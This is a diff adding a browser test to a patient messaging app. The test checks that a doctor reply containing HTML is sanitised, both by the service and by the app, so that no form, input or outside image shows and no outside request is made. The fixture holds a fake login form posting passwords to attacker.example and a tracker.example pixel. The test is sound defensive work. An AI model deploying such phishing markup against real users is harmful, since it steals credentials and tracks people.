@@ -1,3 +1,5 @@
+import path from 'node:path';
+import Database from 'better-sqlite3';
 import { describe, expect, it } from 'vitest';
 import type { Page } from 'playwright-core';
 import {
@@ -179,6 +181,49 @@ describe('doctor screens in Chromium', () => {
     // The time as an American phone reads it: "Jan 3, 2027, 8:05 PM".
     expect(await reply.textContent()).toMatch(/[A-Z][a-z]{2} \d{1,2}, \d{4}, \d{1,2}:\d{2}\s[AP]M/);
     await screenshot(page, 'doctor-messages-en');
+    expect(errors).toEqual([]);
+    await context.close();
+  });
+
+  it('a reply with a form or an outside picture shows neither, whether the service or the app removed it', async () => {
+    const patient = await newPatient(running.service, 'phished.doctor@example.com');
+    const bait =
+      '<p>Please log in again:</p><form action="https://attacker.example/steal"><input type="password" name="p">' +
+      '<button>Log in</button></form><img src="https://tracker.example/pixel.gif" alt="">' +
+      '<p>See <a href="https://clinic.example/info">our page</a>.</p>';
+    await admin(running.service, 'reply', patient.email, 'Dr. Noa Levi', bait);
+    // As a service of an earlier version stored it: only the app's sanitising stands between.
+    const db = new Database(path.join(running.service.dataDir, 'kestro.sqlite'));
+    try {
+      db.prepare(
+        `INSERT INTO messages (patient_id, sender, physician_name, body, send_date)
+         VALUES (?, 0, 'Dr. Noa Levi', ?, '2026-01-02T10:00:00')`,
+      ).run(patient.userId, bait);
+      // Messages show once a clinic is chosen.
+      db.prepare('UPDATE patients SET medical_center_id = 101 WHERE id = ?').run(patient.userId);
+    } finally {
+      db.close();
+    }
+    const { context, page, errors } = await phone(patient);
+    const outside: string[] = [];
+    page.on('request', (r) => {
+      if (!r.url().startsWith(running.service.url)) outside.push(r.url());
+    });
+    await page.goto(`${running.service.url}app/advice`);
+    await waitForShell(page);
+    await expect.poll(() => board(page).count()).toBe(2);
+    for (let i = 0; i < 2; i++) {
+      const reply = board(page).nth(i);
+      expect(await reply.locator('[data-test="advice-body"]').textContent()).toContain(
+        'Please log in again:',
+      );
+      expect(await reply.locator('form, input, button, img').count()).toBe(0);
+      const link = reply.locator('a');
+      expect(await link.getAttribute('href')).toBe('https://clinic.example/info');
+      expect(await link.getAttribute('target')).toBe('_blank');
+    }
+    expect(outside).toEqual([]);
+    await screenshot(page, 'doctor-messages-sanitised');
     expect(errors).toEqual([]);
     await context.close();
   });
